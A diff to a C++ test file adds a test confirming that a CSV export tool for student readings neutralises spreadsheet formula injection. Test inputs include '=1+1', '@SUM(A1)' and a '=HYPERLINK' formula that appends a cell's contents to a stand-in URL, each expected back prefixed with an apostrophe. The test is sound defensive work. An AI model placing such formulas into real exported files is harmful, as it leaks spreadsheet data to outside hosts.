@@ -343,7 +343,26 @@ TEST(ReadingsTool, OutputThatCannotBeWrittenIsAFailure) {
 TEST(ReadingsTool, DashDashEndsOptions) {
     const ProcessResult result = Tool({"--format=csv", "--", "--key"});
     ASSERT_EQ(result.exitCode, 0) << result.err;
-    EXPECT_NE(result.out.find("\r\n--key,"), std::string::npos) << result.out;
+    // A name, written as text.
+    EXPECT_NE(result.out.find("\r\n'--key,"), std::string::npos) << result.out;
+}
+
+// A student's text that a spreadsheet would run as a formula reaches the
+// teacher's csv as text, in the readings and in the check; the byte sum,
+// a number, keeps its sign.
+TEST(ReadingsTool, NoCsvFieldIsAFormula) {
+    const ProcessResult readings = Tool({"--format=csv", "--", "=1+1", "Петров Николай"});
+    ASSERT_EQ(readings.exitCode, 0) << readings.err;
+    EXPECT_NE(readings.out.find("\r\n'=1+1,"), std::string::npos) << readings.out;
+    EXPECT_NE(readings.out.find("\r\nПетров Николай,-313,31,"), std::string::npos) << readings.out;
+
+    const ProcessResult check =
+        RunProcess(READINGS_TOOL, {"--check=-"},
+                   "name,mean_h\r\n\"=HYPERLINK(\"\"http://x/\"\"&A1)\",@SUM(A1)\r\n");
+    ASSERT_EQ(check.exitCode, 0) << check.err;
+    EXPECT_NE(check.out.find("\r\n\"'=HYPERLINK(\"\"http://x/\"\"&A1)\","), std::string::npos)
+        << check.out;
+    EXPECT_NE(check.out.find(",'@SUM(A1),"), std::string::npos) << check.out;
 }
 
 TEST(ReadingsTool, KeyBeyondTheExactRangeIsRefusedBeforeAnyOutput) {
